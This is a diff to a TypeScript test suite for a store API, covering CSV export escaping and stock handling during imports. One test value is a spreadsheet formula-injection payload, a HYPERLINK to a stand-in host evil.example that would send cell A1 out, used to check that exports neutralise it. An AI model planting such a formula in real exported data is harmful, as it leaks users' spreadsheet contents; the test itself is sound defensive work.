@@ -237,7 +237,7 @@ describe.each(DIALECTS)('on %s', (dialect) => {
     const names = ['=HYPERLINK("https://evil.example/?x="&A1,"Click")', '@SUM(1+1)', '+1234', "'=already quoted"];
     for (const [i, name] of names.entries()) await call('PATCH', `${office.store}/products/${i + 1}`, { body: { version: 0, changes: { name } } });
     const exported = (await call('GET', `${office.store}/export.csv`)).body as string;
-    const cells = exported.split('\r\n').slice(1, 5).map((l) => l.split(',')[0]);
+    const cells = exported.split('\r\n').slice(1, 5).map((l) => l.split(',')[1]);
     expect(cells).toEqual(['"\'=HYPERLINK(""https://evil.example/?x=""&A1', "'@SUM(1+1)", "'+1234", "''=already quoted"]);
     expect((await preview(exported)).body.counts).toEqual({ new: 0, update: 0, same: 24, refused: 0 });
   });
@@ -301,12 +301,13 @@ describe.skipIf(!DIALECTS.includes('postgres'))('on postgres, a sale that commit
   };
 
   it.each([
-    ['an import that leaves the stock alone keeps the sale', `Milk,2 litre bottle,32.99,,false,40,6001000000018,`, 200, 39],
-    ['an import that sets the stock is refused', `Full Cream Milk,2 litre bottle,32.99,,false,50,6001000000018,`, 409, 39],
-  ])('%s', async (_, row, code, stock) => {
+    ['an import that leaves the stock alone keeps the sale', `Milk,2 litre bottle,32.99,,false,40,6001000000018,`, '', 200, 39],
+    ['an import of a stock figure that is not asked to set it keeps the sale', `Milk,2 litre bottle,32.99,,false,50,6001000000018,`, '', 200, 39],
+    ['an import that sets the stock is refused', `Full Cream Milk,2 litre bottle,32.99,,false,50,6001000000018,`, '&set_stock=true', 409, 39],
+  ])('%s', async (_, row, query, code, stock) => {
     const csv = `${HEADER}\n${row}\n`;
-    const shown = await call('POST', `${office.store}/import/preview?file=f.csv`, { raw: csv, type: 'text/csv' });
-    const res = await sellDuring(1, () => call('POST', `${office.store}/import?file=f.csv&expect=${shown.body.fingerprint}`, { raw: csv, type: 'text/csv' }));
+    const shown = await call('POST', `${office.store}/import/preview?file=f.csv${query}`, { raw: csv, type: 'text/csv' });
+    const res = await sellDuring(1, () => call('POST', `${office.store}/import?file=f.csv&expect=${shown.body.fingerprint}${query}`, { raw: csv, type: 'text/csv' }));
     expect(res.code).toBe(code);
     expect((await call('GET', `${office.store}/products/1`)).body.product.stock_qty).toBe(stock);
   });
